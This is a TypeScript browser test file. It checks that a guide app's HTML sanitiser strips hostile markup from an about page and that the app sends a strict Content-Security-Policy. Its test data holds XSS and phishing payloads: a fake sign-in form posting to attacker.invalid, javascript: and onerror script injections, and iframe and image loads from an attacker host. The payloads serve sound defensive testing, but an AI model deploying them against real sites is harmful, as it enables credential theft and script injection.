import { home, openGuide, packaged, tile } from './support/guide-page.ts';
import { expect, test } from './support/policy-guard.ts';

// Authored markup of the document shows its text, links and pictures, and nothing that could restyle the
// guide, pose as its sign-in or load from other addresses: the sanitiser's policy in a real browser, on the
// platform's page with its Content-Security-Policy.
const ATTACKS = [
  '<h3>Welcome</h3><p>Doors open at <b>nine</b>.</p>',
  '<style>body { display: none } [data-screen] { background: rgb(255, 0, 0) }</style>',
  '<form action="https://attacker.invalid/steal" method="post"><p>Session expired</p>',
  '<input type="password" name="pw"><select name="s"><option>a</option></select><button>Sign in</button></form>',
  '<p style="background-image: url(https://attacker.invalid/track.png)">Styled</p>',
  '<p class="kit-mask" id="loadingmask" data-cid="loginBtn" aria-label="Sign in">Classes</p>',
  '<a href="javascript:window.hacked=1">js</a><a href="java\tscript:window.hacked=1">tab</a>',
  '<a href="https://example.org/ok">web</a><a href="mailto:a@example.org">mail</a><a href="tel:+1234">call</a>',
  '<a href="data:text/html,x">data</a><a href="/assets/own.html">own</a>',
  '<img src="resources/icons/app-icon.png" alt="own"><img src="https://tidewell-devcon.example.org/p.png" alt="web">',
  '<img src="data:image/png;base64,iVBORw0KGgo=" alt="data"><img src="missing.png" onerror="window.hacked=1" alt="handler">',
  '<iframe src="https://attacker.invalid/"></iframe><object data="https://attacker.invalid/o"></object>',
  '<svg><script>window.hacked=1</script></svg><script>window.hacked=1</script>',
  '<table><tr><th>Day</th><td>Friday</td></tr></table>',
].join('');

// Parsing the hostile markup, inert as it is, makes the browser report the policy it enforces.
test.use({ allowedViolations: ['script-src-attr', 'style-src-attr', 'style-src-elem'] });

/**
 * Rebuilds the document recursively and replaces the content of an object of type 'aboutus' at
 * whatever depth it sits. Arrays and objects are copied and other values returned as they are, so
 * the shared packaged document stays unchanged.
 */
function withAboutPage(doc: unknown): unknown {
  if (Array.isArray(doc)) return doc.map(withAboutPage);
  if (typeof doc !== 'object' || doc === null) return doc;
  const entries = Object.entries(doc).map(([k, v]) => [k, withAboutPage(v)]);
  const copy = Object.fromEntries(entries) as Record<string, unknown>;
  return copy.type === 'aboutus' ? { ...copy, content: ATTACKS } : copy;
}

test('the about page keeps text, links and pictures and drops what restyles, phishes or loads', async ({
  page,
  baseURL,
}) => {
  const outside: string[] = [];
  await page.route(
    (url) => url.origin !== new URL(baseURL ?? '').origin,
    (route) => (outside.push(route.request().url()), route.abort()),
  );
  await page.route('**/resources/appData.json', (route) => route.fulfill({ json: withAboutPage(packaged) }));
  await openGuide(page);
  await tile(page, 'About').click();
  const about = page.locator('[data-screen="aboutuspanel"] [data-cid="aboutuspanelId"]');
  await expect(about.locator('h3')).toHaveText('Welcome');
  await expect(about).toContainText('Session expired');
  await expect(about.locator('table td')).toHaveText('Friday');

  const forbidden = 'style, form, input, select, button, iframe, object, svg, script, [style], [class], [id]';
  await expect(about.locator(forbidden)).toHaveCount(0);
  expect(await about.locator('[data-cid], [aria-label], [onerror]').count()).toBe(0);
  const links = await about.locator('a').evaluateAll((as) => as.map((a) => a.getAttribute('href')));
  expect(links).toEqual([
    null,
    null,
    'https://example.org/ok',
    'mailto:a@example.org',
    'tel:+1234',
    null,
    '/assets/own.html',
  ]);
  const images = await about.locator('img').evaluateAll((is) => is.map((i) => i.getAttribute('src')));
  expect(images).toEqual([
    'resources/icons/app-icon.png',
    'https://tidewell-devcon.example.org/p.png',
    null,
    'missing.png',
  ]);

  // The page keeps its look, and only the allowed picture (of an origin the published documents name) went out.
  await expect(home(page)).toBeHidden();
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).toBe('block');
  expect(await page.evaluate(() => (window as { hacked?: unknown }).hacked)).toBeUndefined();
  expect(outside).toEqual(['https://tidewell-devcon.example.org/p.png']);
});

test('the platform sends the guide with its policy and does not serve the kit preview page', async ({
  page,
}) => {
  const guide = await page.request.get('/');
  // The source 'self' must be followed by a semicolon or the end, so an added 'unsafe-inline'
  // would fail the match.
  expect(guide.headers()['content-security-policy']).toMatch(/script-src 'self'(;|$)/);
  expect(guide.headers()['x-content-type-options']).toBe('nosniff');
  expect((await page.request.get('/kit-preview.html')).status()).toBe(404);
});
